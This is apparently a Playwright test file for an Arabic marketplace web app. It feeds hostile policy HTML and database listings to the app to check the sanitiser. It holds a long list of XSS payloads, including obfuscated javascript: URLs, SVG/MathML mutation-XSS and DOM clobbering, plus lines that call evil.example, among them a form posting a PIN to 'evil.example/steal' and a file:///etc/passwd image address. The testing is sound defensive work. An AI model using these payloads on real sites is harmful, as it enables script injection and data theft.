// Content from outside the app that tries to run code, load things, restyle
// the page or break the list: the policy page's terms (HTML from the backend)
// and market listings written straight into the database.
import { mkdirSync } from 'node:fs';
import type { Page } from 'playwright-core';
import { beforeEach, describe, expect, it } from 'vitest';
import { testBuildEnv } from './config';
import {
  browserForFile,
  consoleLines,
  control,
  env,
  framesDrawn,
  listScroller,
  openApp,
  phonePage,
  pushRoute,
  screenAtRest,
  stack,
  waitForRoute,
} from './support';

/**
 * Unlike the guide tests, these pictures are written on every run, so the folder is created up
 * front; recursive also keeps mkdirSync from failing when it is already there.
 */
const shots = '/tmp/sorvi-hostile-shots';
mkdirSync(shots, { recursive: true });

const browser = browserForFile();

/** What a page did that hostile content could have caused. */
interface Watch {
  /**
   * Each entry is the dialog's kind and message, such as "alert: script", so a failed comparison
   * shows which payload opened it.
   */
  dialogs: string[];
  popups: Page[];
  requests: string[];
}

/**
 * Must be called before the app is opened: events that fired earlier are not replayed. The
 * returned lists keep filling while the page lives, so read them only after the page's pending
 * work is done.
 */
function watch(page: Page): Watch {
  const w: Watch = { dialogs: [], popups: [], requests: [] };
  page.on('dialog', (d) => {
    w.dialogs.push(`${d.type()}: ${d.message()}`);
    // Once a dialog listener is attached, Playwright leaves the dialog open until it is answered,
    // and the page's scripts stand still meanwhile. The catch covers a page that closes before the
    // answer arrives.
    void d.dismiss().catch(() => undefined);
  });
  page.on('popup', (p) => w.popups.push(p));
  page.on('request', (r) => w.requests.push(r.url()));
  return w;
}

/** The flags that payloads set when they run (`window.__pwned*`), and whether the page is still the one we opened. */
async function ranAndStayed(page: Page): Promise<{ ran: string[]; samePage: boolean; hooks: boolean; frames: number }> {
  // A navigation or reload makes a new window without the marker from markPage, so samePage turns
  // false even if the address ends up the same.
  const inPage = await page.evaluate(() => ({
    ran: Object.keys(window).filter((k) => k.startsWith('__pwned')),
    samePage: (window as unknown as { __openedHere?: number }).__openedHere === 1,
    // A named element must not replace a global the app uses.
    hooks: typeof window.__sorvi?.push === 'function',
  }));
  // Frames are counted from outside the page, where the main frame is one of them. A result of 1
  // therefore means that no embedded frame exists.
  return { ...inPage, frames: page.frames().length };
}

/**
 * Call it after the app has opened, since loading a document starts with a fresh window and would
 * drop the marker.
 */
async function markPage(page: Page): Promise<void> {
  await page.evaluate(() => ((window as unknown as { __openedHere: number }).__openedHere = 1));
}

/** A fade between routes, or a sheet's entrance, is over and the app takes taps again. */
const settle = (page: Page) => screenAtRest(page);

/**
 * Waits until a request the page sends now has gone out, and the page has
 * drawn two frames: whatever the content set off before (a navigation, a
 * form sent, a picture fetched, a script queued) has happened by then.
 */
async function afterEarlierWork(page: Page): Promise<void> {
  await framesDrawn(page);
  // Nothing needs to answer at this address: only the request going out counts, as a sign that the
  // page has got past its earlier work.
  const marker = new URL('/__after-earlier-work', env.appUrl).href;
  // The wait is set up before the fetch is started, or the request could go out unseen. The fetch
  // is not awaited in the page, and its failure is swallowed so that it leaves no unhandled
  // rejection behind.
  const sent = page.waitForRequest(marker);
  await page.evaluate((u) => void fetch(u).catch(() => undefined), marker);
  await sent;
  await framesDrawn(page);
}

// ---------------------------------------------------------------- policy page

const safeLink = `${env.backendUrl}/img/ic_logo.png`;
/**
 * The link arrives with a click handler, target _self and rel opener. The page has to drop the
 * first and replace the other two, which the test reads back from the DOM. The 1,500 letters
 * without a break would push the page sideways if the text box did not wrap them.
 */
const kAllowed = [
  '<h2>شروط الاستخدام</h2>',
  '<p>فقرة أولى فيها <strong>كلمة مهمة</strong> و<em>كلمة مائلة</em>.</p>',
  '<ul><li>البند الأول</li><li>البند الثاني</li></ul>',
  '<ol><li>الخطوة الأولى</li></ol>',
  `<p><a href="${safeLink}" onclick="window.__pwned_safe_link=1" target="_self" rel="opener">رابط آمن</a></p>`,
  `<p>${'A'.repeat(1500)}</p>`,
].join('\n');

// Each payload sets its own flag when it runs; texts a user would tap or
// hover are tapped and hovered below.
const kPayloads: [string, string][] = [
  ['script', '<script>window.__pwned_script=1;alert("script")</script>'],
  ['script src', '<script src="data:text/javascript,window.__pwned_script_src=1"></script>'],
  ['img onerror', '<img src="x" onerror="window.__pwned_img=1">'],
  ['body onload', '<body onload="window.__pwned_body=1">'],
  ['onclick', '<p onclick="window.__pwned_click=1">اضغط هنا</p>'],
  ['onmouseover', '<b onmouseover="window.__pwned_hover=1">مرر هنا</b>'],
  ['input autofocus', '<input autofocus onfocus="window.__pwned_focus=1">'],
  ['div autofocus', '<div tabindex="0" autofocus onfocus="window.__pwned_div_focus=1">تركيز</div>'],
  ['details ontoggle', '<details open ontoggle="window.__pwned_toggle=1"><summary>تفاصيل</summary>x</details>'],
  ['javascript: href', '<a href="javascript:window.__pwned_href=1">رابط جافاسكربت</a>'],
  ['javascript: href, mixed case and blanks', '<a href="  JaVaScRiPt:window.__pwned_href_case=1">رابط مموه</a>'],
  ['javascript: href, tab inside', '<a href="java&#x09;script:window.__pwned_href_tab=1">رابط بمسافة</a>'],
  ['javascript: href, entity', '<a href="&#106;avascript:window.__pwned_href_entity=1">رابط مرمز</a>'],
  ['data: href', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">رابط بيانات</a>'],
  ['vbscript: href', '<a href="vbscript:msgbox(1)">رابط قديم</a>'],
  ['iframe javascript:', '<iframe src="javascript:parent.__pwned_iframe=1"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;parent.__pwned_srcdoc=1&lt;/script&gt;"></iframe>'],
  ['object', '<object data="data:text/html,&lt;script&gt;parent.__pwned_object=1&lt;/script&gt;"></object>'],
  ['embed', '<embed src="data:image/svg+xml,&lt;svg onload=&quot;parent.__pwned_embed=1&quot;/&gt;">'],
  ['svg script', '<svg><script>window.__pwned_svg_script=1</script></svg>'],
  ['svg onload', '<svg onload="window.__pwned_svg_onload=1"></svg>'],
  [
    'svg xlink:href',
    '<svg><a xlink:href="javascript:window.__pwned_xlink=1"><text x="10" y="20">رابط رسم</text></a></svg>',
  ],
  ['svg animate', '<svg><animate onbegin="window.__pwned_animate=1" attributeName="x" dur="1s"/></svg>'],
  [
    'svg set',
    '<svg><a><set attributeName="href" to="javascript:window.__pwned_set=1"/><text y="20">رسم</text></a></svg>',
  ],
  ['math href', '<math href="javascript:window.__pwned_math_href=1">رياضيات</math>'],
  [
    'math mglyph style',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned_math=1"></style></mglyph></table></mtext></math>',
  ],
  [
    'math maction',
    '<math><maction actiontype="statusline#" xlink:href="javascript:window.__pwned_maction=1">x</maction></math>',
  ],
  [
    'style element',
    '<style>@import url("http://evil.example/x.css"); .sorvi-page{display:none!important} body{background:url("javascript:window.__pwned_css=1")}</style>',
  ],
  ['style url(javascript:)', '<p style="background:url(javascript:window.__pwned_style_url=1)">خلفية</p>'],
  ['style expression', '<div style="width:expression(window.__pwned_expression=1)">تعبير</div>'],
  ['fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:red;color:white">غطاء كامل</div>'],
  ['remote picture in style', '<p style="background-image:url(http://evil.example/track.png)">تتبع</p>'],
  ['meta refresh javascript:', '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned_meta=1">'],
  ['meta refresh away', '<meta http-equiv="refresh" content="0;url=http://evil.example/">'],
  ['base href', '<base href="http://evil.example/">'],
  ['link stylesheet', '<link rel="stylesheet" href="http://evil.example/x.css">'],
  [
    'form post',
    '<form action="http://evil.example/steal" method="post"><input name="pin" value="1234"><button>ارسال النموذج</button></form>',
  ],
  ['formaction', '<form><button formaction="javascript:window.__pwned_formaction=1">زر النموذج</button></form>'],
  ['input image', '<input type="image" src="x" onerror="window.__pwned_input_image=1">'],
  ['video source', '<video><source onerror="window.__pwned_video=1"></video>'],
  ['marquee', '<marquee onstart="window.__pwned_marquee=1">شريط</marquee>'],
  ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=window.__pwned_noscript=1>"></noscript>'],
  ['svg style mXSS', '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned_mxss_svg=1>"></svg>'],
  [
    'form math mXSS',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned_mxss_form=1>',
  ],
  ['template', '<template><img src=x onerror="window.__pwned_template=1"></template>'],
  ['nested comment', '<!--<img src="--><img src=x onerror=window.__pwned_comment=1//">'],
  ['clobbering', '<a id="__sorvi" name="__sorvi">ربط</a><form name="__sorvi"></form><img name="__sorvi">'],
];

/**
 * The allowed part stands first because some payloads leave tags open. Placed after them, it could
 * be swallowed by an unclosed style or math element and would be missing for the wrong reason.
 */
const kHostileTerms = `${kAllowed}\n${kPayloads.map(([, html]) => html).join('\n')}`;

/** Tag names and attributes that may appear in the shown terms. */
const kShownTags = new Set([
  'H1',
  'H2',
  'H3',
  'H4',
  'H5',
  'H6',
  'P',
  'BR',
  'HR',
  'DIV',
  'SPAN',
  'BLOCKQUOTE',
  'UL',
  'OL',
  'LI',
  'A',
  'STRONG',
  'B',
  'EM',
  'I',
  'U',
  'SMALL',
  'MARK',
  'SUB',
  'SUP',
]);
/**
 * Neither style, class, id nor name is in the list, so positioning, borrowing the app's own styles
 * and naming an element after a global all fail the attribute check, as do the event handlers.
 */
const kShownAttributes = new Set(['href', 'title', 'dir', 'target', 'rel']);

/**
 * Gives the backend its terms first, then opens the app and goes to the policy page. The order
 * matters: the listeners go on before loading, the marker after it, and the page is returned only
 * once the terms are drawn and the fade is over.
 */
async function openPolicy(bypassCSP: boolean): Promise<{ page: Page; w: Watch }> {
  await control(env.backendUrl, '/__control/data', {
    '/company_data': {
      code: 200,
      success: true,
      message: '',
      data: { terms: { id: 2, title: 'الشروط', text: kHostileTerms, image: '' } },
    },
  });
  const page = await phonePage(browser(), { prefs: { firstTimeVisit: false }, bypassCSP });
  const w = watch(page);
  await openApp(page);
  await waitForRoute(page, '/home');
  await markPage(page);
  await pushRoute(page, '/policy');
  await waitForRoute(page, '/policy');
  // The h2 comes from the allowed part of the terms, so its appearance means that the HTML from
  // the backend has been put into the page, not just that the route is open.
  await page.locator('.sorvi-html h2').waitFor({ timeout: 15_000 });
  await settle(page);
  return { page, w };
}

describe('policy page with hostile terms', () => {
  // The hostile terms are set on the shared backend and would stay there for the next test, so
  // each one starts from the backend's defaults.
  beforeEach(async () => {
    await control(env.backendUrl, '/__control/reset');
  });

  // With the page's Content Security Policy, and without it: the sanitiser
  // must hold on its own.
  it.each([
    ['under the page policy', false],
    ['with the page policy bypassed', true],
  ])('runs nothing, loads nothing, keeps the page and shows the allowed text (%s)', async (_name, bypassCSP) => {
    const { page, w } = await openPolicy(bypassCSP);
    const box = page.locator('.sorvi-html');

    // What a user would do with the page: tap, hover, tab through it.
    for (const text of [
      'اضغط هنا',
      'رابط جافاسكربت',
      'رابط مموه',
      'رابط بمسافة',
      'رابط مرمز',
      'رابط بيانات',
      'رابط قديم',
      'ارسال النموذج',
      'زر النموذج',
      'رياضيات',
      'ربط',
    ]) {
      const hit = box.getByText(text, { exact: true });
      // Elements that were removed are simply passed over; what was left in place gets a real
      // click. The count does not wait, which is enough here because the terms are already drawn.
      if ((await hit.count()) > 0) await hit.first().click();
    }
    const hover = box.getByText('مرر هنا', { exact: true });
    if ((await hover.count()) > 0) await hover.first().hover();
    // Moving the focus along fires focus handlers on whatever can still take it, which clicks
    // alone might not reach.
    for (let i = 0; i < 12; i++) await page.keyboard.press('Tab');
    await afterEarlierWork(page);

    // Checked only after the taps, the hover and the tabbing have had time to take effect. One
    // comparison covers a flag set by any payload, a page that was left, a replaced app global and
    // an added frame.
    expect(await ranAndStayed(page)).toEqual({ ran: [], samePage: true, hooks: true, frames: 1 });
    expect(w.dialogs).toEqual([]);
    expect(w.popups).toEqual([]);
    expect(w.requests.filter((u) => /evil\.example|^data:|^javascript:/i.test(u))).toEqual([]);
    expect((await stack(page)).at(-1)).toBe('/policy');

    // Everything is read in one evaluation and reduced to strings and numbers, since DOM nodes
    // cannot be handed back as such. The positions are the computed ones, so an overlay counts
    // however its style got there; only static and relative pass.
    const dom = await page.evaluate(() => {
      const html = document.querySelector('.sorvi-html')!;
      const all = [...html.querySelectorAll('*')];
      return {
        tags: [...new Set(all.map((e) => e.tagName))],
        attributes: [...new Set(all.flatMap((e) => [...e.attributes].map((a) => a.name)))],
        positioned: all
          .filter((e) => !['static', 'relative'].includes(getComputedStyle(e).position))
          .map((e) => e.outerHTML.slice(0, 80)),
        links: [...html.querySelectorAll('a')].map((a) => ({
          href: a.getAttribute('href'),
          target: a.target,
          rel: a.rel,
          text: a.textContent,
        })),
        // Nothing outside the terms box was added or changed.
        foreign: document.querySelectorAll(
          'base, meta[http-equiv="refresh"], iframe, object, embed, frame, link[href*="evil"], #root style',
        ).length,
        baseURI: document.baseURI,
        pageShown: getComputedStyle(document.querySelector('[data-route="/policy"]') ?? html).display !== 'none',
        bodyBackground: getComputedStyle(document.body).backgroundImage,
        overflowX: document.scrollingElement!.scrollWidth - innerWidth,
        boxOverflowX: html.parentElement!.scrollWidth - html.parentElement!.clientWidth,
      };
    });
    // HTML elements report their tag name in capitals, as in the list. Elements of SVG and MathML
    // keep their lower case, so one that was left in would show up here too.
    expect(dom.tags.filter((t) => !kShownTags.has(t))).toEqual([]);
    expect(dom.attributes.filter((a) => !kShownAttributes.has(a))).toEqual([]);
    expect(dom.positioned).toEqual([]);
    expect(dom.foreign).toBe(0);
    // A base element in the terms would change this value, and with it the target of every
    // relative address in the app.
    expect(new URL(dom.baseURI).origin).toBe(new URL(env.appUrl).origin);
    expect(dom.pageShown).toBe(true);
    expect(dom.bodyBackground).toBe('none');
    // Zero means that the content is as wide as the window, for example 390 less 390. The box's
    // parent is measured separately, because it can scroll sideways by itself without the document
    // getting wider.
    expect(dom.overflowX).toBeLessThanOrEqual(0);
    expect(dom.boxOverflowX).toBeLessThanOrEqual(0);
    // Only the one safe link keeps an address, and it opens without a handle on the app.
    const withHref = dom.links.filter((l) => l.href !== null);
    // The raw attribute is read rather than the resolved address, so a link whose address was
    // removed gives null and is filtered out; its text may remain. One exact entry is expected,
    // including the target and rel that replaced the incoming ones.
    expect(withHref).toEqual([{ href: safeLink, target: '_blank', rel: 'noopener noreferrer', text: 'رابط آمن' }]);

    // The allowed content is all there.
    for (const text of [
      'شروط الاستخدام',
      'كلمة مهمة',
      'كلمة مائلة',
      'البند الأول',
      'البند الثاني',
      'الخطوة الأولى',
      'رابط آمن',
    ]) {
      // The text is passed as the message too, so a failure names the phrase that is missing.
      expect(await box.getByText(text, { exact: true }).isVisible(), text).toBe(true);
    }
    expect(await box.locator('h2').textContent()).toBe('شروط الاستخدام');
    expect(await box.locator('ul > li').count()).toBe(2);
    expect(await box.locator('strong').first().textContent()).toBe('كلمة مهمة');
    expect(await box.locator('em').first().textContent()).toBe('كلمة مائلة');
    // The app bar is still on top, not hidden under an overlay.
    const bar = page.locator('[data-route="/policy"] header');
    const barBox = (await bar.boundingBox())!;
    // Asks the browser which element is hit at the middle of the app bar. An overlay from the
    // terms would be returned instead, and it has no header around it.
    const onTop = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('header') !== null, {
      x: barBox.x + barBox.width / 2,
      y: barBox.y + barBox.height / 2,
    });
    expect(onTop).toBe(true);

    expect(consoleLines(page).filter((l) => l.startsWith('pageerror'))).toEqual([]);
    // Both runs have to draw the same page, so the pictures are taken only in the one with the
    // policy active, the way users see it.
    if (!bypassCSP) {
      await page.screenshot({ path: `${shots}/policy_hostile.png` });
      await page.evaluate(() => {
        const scroller = document.querySelector('.sorvi-html')!.parentElement!;
        scroller.scrollTop = scroller.scrollHeight;
      });
      await page.screenshot({ path: `${shots}/policy_hostile_end.png` });
    }
    await page.context().close();
  });

  it('opens the safe link in a new browsing context that has no handle on the app', async () => {
    const { page } = await openPolicy(false);
    // The popup is awaited before the click is made; waiting afterwards could miss the event if
    // the new page opens quickly.
    const [popup] = await Promise.all([
      page.waitForEvent('popup'),
      page.locator('.sorvi-html').getByText('رابط آمن').click(),
    ]);
    await popup.waitForLoadState();
    expect(popup.url()).toBe(safeLink);
    // The link came with rel opener, which would have given the new page a reference back to the
    // app. Null shows that the replaced rel took effect in the browser, not just in the markup.
    expect(await popup.evaluate(() => window.opener)).toBeNull();
    expect(await ranAndStayed(page)).toEqual({ ran: [], samePage: true, hooks: true, frames: 1 });
    expect((await stack(page)).at(-1)).toBe('/policy');
    await page.context().close();
  });
});

// --------------------------------------------------------------------- market

const projectId = testBuildEnv.VITE_FIREBASE_PROJECT_ID;
/**
 * The address of the database emulator. Without it there is nowhere to write listings, and the
 * whole market suite is skipped.
 */
const hostPort = env.firestoreHostPort;
const documentsPath = `/v1/projects/${projectId}/databases/(default)/documents`;

/** A field in the database's REST form. */
type Field = Record<string, unknown>;
const str = (s: string): Field => ({ stringValue: s });
/**
 * Builds a complete listing, then lays the case's own fields over it. A field given as undefined
 * replaces the default and is dropped before writing, so good('', { name: undefined }) makes a
 * document with no name at all, not one with an empty name.
 */
const good = (name: string, more: Record<string, Field | undefined> = {}): Record<string, Field | undefined> => ({
  id: { nullValue: null },
  name: str(name),
  quantity: str('3'),
  address: str('الفيوم'),
  image: str(''),
  type: str('محلي'),
  date: { timestampValue: new Date().toISOString() },
  ...more,
});

/**
 * Writes all documents in one commit, so either all of them are stored or none. The ids are padded
 * to three digits because they sort as text: doc002 comes before doc010, while doc2 would come
 * after doc10. A second call starts at doc000 again and replaces the documents with the same
 * number.
 */
async function writeDocs(docs: Record<string, Field | undefined>[]): Promise<void> {
  const writes = docs.map((d, i) => ({
    update: {
      name: `projects/${projectId}/databases/(default)/documents/productList/doc${String(i).padStart(3, '0')}`,
      fields: Object.fromEntries(Object.entries(d).filter(([, v]) => v !== undefined)),
    },
  }));
  // The header makes the emulator treat the request as coming from an administrator, so the
  // database rules do not apply and documents can be stored that a client of the app might not be
  // allowed to write.
  const res = await fetch(`http://${hostPort}${documentsPath}:commit`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json', Authorization: 'Bearer owner' },
    body: JSON.stringify({ writes }),
  });
  // A refused write stops the test here with the database's answer; otherwise it would surface
  // much later as a card that never appears.
  if (!res.ok) throw new Error(`write failed: ${await res.text()}`);
}

async function clearDocs(): Promise<void> {
  // This address exists only in the emulator. It empties the whole database of the project, not
  // just the product list.
  await fetch(`http://${hostPort}/emulator/v1/projects/${projectId}/databases/(default)/documents`, {
    method: 'DELETE',
  });
}

/**
 * Two runs of 5,000 letters without a blank, one right-to-left and one of wide Latin letters, so
 * there is no natural place to break the line in either.
 */
const longName = 'ق'.repeat(5000) + 'W'.repeat(5000);
/**
 * The number goes into the flag names, so a flag that turns up tells which field let it run:
 * htmlText(3), used for the address, would set __pwned_card3.
 */
const htmlText = (n: number) =>
  `<img src=x onerror="window.__pwned_card${n}=1"><script>window.__pwned_card_script${n}=1</script><b>غامق</b>`;
/**
 * A picture on the backend, which cards may load. The app's fallback has the same file name but
 * lies under its own /assets/img/, so the two have to be told apart by the full address.
 */
const logo = `${env.backendUrl}/img/ic_logo.png`;
const pngData =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

// One document per case, in this order; what its card must show.
type Expect = { title: string } | { placeholder: true };
const kCases: [string, Record<string, Field | undefined>, Expect][] = [
  ['a plain listing first', good('قمح', { image: str(logo) }), { title: 'المنتج: قمح' }],
  [
    'a 10,000-character name',
    good(longName, {
      address: str('ع'.repeat(10_000)),
      type: str('ن'.repeat(10_000)),
      details: str('ت'.repeat(10_000)),
    }),
    { title: `المنتج: ${longName}` },
  ],
  [
    'HTML in every text field',
    good(htmlText(1), {
      quantity: str(htmlText(2)),
      address: str(htmlText(3)),
      type: str(htmlText(4)),
      details: str(htmlText(5)),
    }),
    { title: `المنتج: ${htmlText(1)}` },
  ],
  [
    'a javascript: picture',
    good('صورة جافاسكربت', { image: str('javascript:window.__pwned_image_js=1') }),
    { title: 'المنتج: صورة جافاسكربت' },
  ],
  [
    'a javascript: picture with a blank before it',
    good('صورة مموهة', { image: str(' javascript:window.__pwned_image_js2=1') }),
    { title: 'المنتج: صورة مموهة' },
  ],
  ['a data: picture', good('صورة بيانات', { image: str(pngData) }), { title: 'المنتج: صورة بيانات' }],
  [
    'a data: SVG picture',
    good('صورة رسم', {
      image: str('data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="window.__pwned_svg_img=1"/>'),
    }),
    { title: 'المنتج: صورة رسم' },
  ],
  ['a file: picture', good('صورة ملف', { image: str('file:///etc/passwd') }), { title: 'المنتج: صورة ملف' }],
  ['a blob: picture', good('صورة كتلة', { image: str('blob:http://127.0.0.1/x') }), { title: 'المنتج: صورة كتلة' }],
  [
    'a javascript: picture with a tab inside',
    good('صورة بمسافة', { image: str('java\tscript:window.__pwned_image_js3=1') }),
    { title: 'المنتج: صورة بمسافة' },
  ],
  [
    'a protocol-relative picture',
    good('صورة بلا بروتوكول', { image: str('//evil.example/x.png') }),
    { title: 'المنتج: صورة بلا بروتوكول' },
  ],
  [
    'a protocol-relative picture with backslashes',
    good('صورة بشرطات', { image: str('\\\\evil.example\\x.png') }),
    { title: 'المنتج: صورة بشرطات' },
  ],
  [
    'a picture address that breaks out of its attribute',
    good('صورة مكسورة', { image: str(`${logo}" onerror="window.__pwned_attr=1`) }),
    { title: 'المنتج: صورة مكسورة' },
  ],
  ['a number as name', good('', { name: { integerValue: '42' } }), { title: 'المنتج: 42' }],
  ['a boolean as name', good('', { name: { booleanValue: true } }), { title: 'المنتج: true' }],
  [
    'a map as name',
    good('', { name: { mapValue: { fields: { a: { integerValue: '1' }, b: str('<i>x</i>') } } } }),
    { title: 'المنتج: {a: 1, b: <i>x</i>}' },
  ],
  [
    'an array as name',
    good('', { name: { arrayValue: { values: [{ integerValue: '1' }, str('x')] } } }),
    { title: 'المنتج: [1, x]' },
  ],
  [
    'a map that looks like a reference',
    good('', { name: { mapValue: { fields: { path: str('<b>p</b>'), firestore: { mapValue: { fields: {} } } } } } }),
    { title: 'المنتج: {path: <b>p</b>, firestore: {}}' },
  ],
  [
    'a map as quantity',
    good('كمية خريطة', { quantity: { mapValue: { fields: { n: { doubleValue: 2.5 } } } } }),
    { title: 'المنتج: كمية خريطة' },
  ],
  ['a number as address', good('عنوان رقم', { address: { integerValue: '7' } }), { placeholder: true }],
  ['a boolean as picture', good('صورة منطقية', { image: { booleanValue: false } }), { placeholder: true }],
  ['an array as type', good('نوع قائمة', { type: { arrayValue: { values: [str('a')] } } }), { placeholder: true }],
  ['a map as details', good('تفاصيل خريطة', { details: { mapValue: { fields: {} } } }), { placeholder: true }],
  ['no name', good('', { name: undefined }), { placeholder: true }],
  ['no picture', good('بلا صورة', { image: undefined }), { placeholder: true }],
  ['an empty document', {}, { placeholder: true }],
  ['a plain listing last', good('ذرة'), { title: 'المنتج: ذرة' }],
];

interface CardSeen {
  /**
   * Zero-based position in the whole list, taken from the card's data-index. It stays the same
   * however the list is scrolled, so it can serve as the key.
   */
  index: number;
  placeholder: boolean;
  /**
   * The text of the card's first paragraph, or null if it has none.
   */
  title: string | null;
  texts: string[];
  /** Elements inside the card other than the layout's own. */
  markup: string[];
  /**
   * Addresses as the browser resolved them, so a relative one already carries the app's origin and
   * a protocol-relative one its scheme.
   */
  images: string[];
  fallback: boolean;
  width: number;
  height: number;
}

/** Scrolls through the whole (virtual) list and reads every card once. */
async function readAllCards(page: Page, count: number): Promise<Map<number, CardSeen>> {
  const seen = new Map<number, CardSeen>();
  const list = listScroller(page);
  await list.evaluate((el) => (el.scrollTop = 0));
  // The number of rounds is capped so that a card that is never drawn cannot keep the loop
  // running. The caller then finds its index missing from the map.
  for (let round = 0; round < 400 && seen.size < count; round++) {
    // The list has drawn the cards for where it was scrolled to.
    await framesDrawn(page, 3);
    const batch = await list.evaluate((el) =>
      [...el.querySelectorAll('[data-listing-card]')].map((item) => {
        // All cards now in the DOM are read in one go inside the page, so the list cannot redraw
        // between two of them.
        const title = item.querySelector('p');
        return {
          index: Number(item.getAttribute('data-index')),
          placeholder: item.querySelector('[data-listing-error]') !== null,
          title: title?.textContent ?? null,
          texts: [...item.querySelectorAll('p')].map((p) => p.textContent ?? ''),
          markup: [
            ...item.querySelectorAll(
              'b, i, script, iframe, a, object, embed, svg:not(.MuiSvgIcon-root):not(.MuiCircularProgress-svg):not(.sorvi-spinner)',
            ),
          ].map((e) => e.tagName),
          images: [...item.querySelectorAll('img')].map((i) => i.src),
          fallback: [...item.querySelectorAll('img')].some((i) => i.src.endsWith('/assets/img/ic_logo.png')),
          width: item.getBoundingClientRect().width,
          height: item.getBoundingClientRect().height,
        };
      }),
    );
    // The first reading of a card is kept unless it held no picture; then a later one replaces it,
    // since the picture may not have been put in yet when the card first came into view.
    for (const c of batch) if (!seen.has(c.index) || seen.get(c.index)!.images.length === 0) seen.set(c.index, c);
    // The end is tested before scrolling on, with 1 pixel to spare for fractional positions. Each
    // step is 0.6 of the visible height, so views overlap: in a list 700 high it moves 420, and
    // 280 of the old view stay visible for a second reading.
    const atEnd = await list.evaluate((el) => {
      const end = el.scrollTop + el.clientHeight >= el.scrollHeight - 1;
      el.scrollTop += el.clientHeight * 0.6;
      return end;
    });
    // At the end with cards still missing, the loop goes on reading the bottom of the list until
    // they appear or the rounds run out.
    if (atEnd && seen.size >= count) break;
  }
  return seen;
}

describe.skipIf(!hostPort)('market with hostile listings', () => {
  // Documents are numbered from 0 in each test, so leftovers with higher numbers from an earlier
  // one would add cards that this test does not expect.
  beforeEach(async () => {
    await clearDocs();
  });

  it('shows each bad card as plain text or its placeholder, loads only web and app pictures, and keeps the others', async () => {
    await writeDocs(kCases.map(([, doc]) => doc));
    const page = await phonePage(browser(), { prefs: { firstTimeVisit: false } });
    const w = watch(page);
    await openApp(page);
    await waitForRoute(page, '/home');
    await markPage(page);
    await pushRoute(page, '/menu');
    await waitForRoute(page, '/menu');
    await page.getByText('المنتج: قمح').waitFor({ timeout: 60_000 });
    await settle(page);
    await page.screenshot({ path: `${shots}/market_hostile_top.png` });

    const cards = await readAllCards(page, kCases.length);
    expect([...cards.keys()].sort((a, b) => a - b)).toEqual(kCases.map((_, i) => i));
    const failures: string[] = [];
    kCases.forEach(([name, , want], i) => {
      const c = cards.get(i)!;
      if ('placeholder' in want) {
        if (!c.placeholder) failures.push(`${name}: expected the placeholder, saw ${c.title?.slice(0, 60)}`);
        return;
      }
      if (c.placeholder) failures.push(`${name}: expected a card, saw the placeholder`);
      else if (c.title !== want.title) failures.push(`${name}: title ${JSON.stringify(c.title?.slice(0, 80))}`);
      if (c.markup.length > 0) failures.push(`${name}: markup ${c.markup.join(',')}`);
      for (const src of c.images) {
        const ok = src.startsWith(`${env.backendUrl}/`) || src.startsWith(new URL('/assets/', env.appUrl).href);
        if (!ok) failures.push(`${name}: picture ${src.slice(0, 60)}`);
      }
      if (Math.round(c.width) > 390) failures.push(`${name}: ${c.width} wide`);
      // However long its texts, a card stays a card: the list goes on below it.
      if (c.height > 320) failures.push(`${name}: ${Math.round(c.height)} high`);
    });
    expect(failures).toEqual([]);

    // HTML shows as its own text, in every field.
    const html = cards.get(2)!;
    expect(html.texts).toEqual([
      `المنتج: ${htmlText(1)}`,
      `الكمية :${htmlText(2)} طن`,
      `العنوان: ${htmlText(3)}`,
      `النوع: ${htmlText(4)}`,
      'للبيع',
    ]);
    // Pictures the app must not load fall back to its logo; the good one shows.
    for (const i of [3, 4, 5, 6, 7, 8, 9, 10, 11]) expect(cards.get(i)!.fallback, kCases[i][0]).toBe(true);
    expect(cards.get(0)!.images).toEqual([logo]);

    expect(await ranAndStayed(page)).toEqual({ ran: [], samePage: true, hooks: true, frames: 1 });
    expect(w.dialogs).toEqual([]);
    expect(w.requests.filter((u) => !/^https?:\/\/127\.0\.0\.1[:/]/.test(u))).toEqual([]);
    expect(consoleLines(page).filter((l) => l.startsWith('pageerror'))).toEqual([]);
    expect(await page.evaluate(() => document.scrollingElement!.scrollWidth - innerWidth)).toBeLessThanOrEqual(0);

    // The long card's sheet: plain text, the whole width at most, scrolling inside.
    const list = listScroller(page);
    await list.evaluate((el) => (el.scrollTop = 0));
    await page.locator('[data-listing-card][data-index="1"]').waitFor();
    await framesDrawn(page);
    await page.locator('[data-listing-card][data-index="1"]').click({ position: { x: 20, y: 20 } });
    const sheet = page.getByRole('dialog');
    await sheet.waitFor();
    await settle(page);
    const sheetBox = (await sheet.boundingBox())!;
    expect(sheetBox.width).toBeLessThanOrEqual(390);
    expect(sheetBox.height).toBeLessThanOrEqual(844);
    // The sheet has every letter, scrolling inside itself.
    expect(await sheet.getByText(/^تفاصيل أخرى: ت+$/).textContent()).toHaveLength('تفاصيل أخرى: '.length + 10_000);
    expect(await sheet.getByText(`المنتج: ${longName}`, { exact: true }).count()).toBe(1);
    await page.screenshot({ path: `${shots}/market_hostile_sheet.png` });
    await page.goBack();
    await expect.poll(() => sheet.count()).toBe(0);

    // The HTML card's sheet.
    await list.evaluate((el) => (el.scrollTop = 0));
    await page.locator('[data-listing-card][data-index="2"]').waitFor();
    await page.locator('[data-listing-card][data-index="2"]').scrollIntoViewIfNeeded();
    await page.locator('[data-listing-card][data-index="2"]').click();
    await sheet.waitFor();
    await settle(page);
    expect(await sheet.getByText(`تفاصيل أخرى: ${htmlText(5)}`, { exact: true }).count()).toBe(1);
    expect(await sheet.locator('b, script, img:not([src$="ic_logo.png"])').count()).toBe(0);
    await page.screenshot({ path: `${shots}/market_hostile_html_sheet.png` });
    await page.goBack();
    await expect.poll(() => sheet.count()).toBe(0);

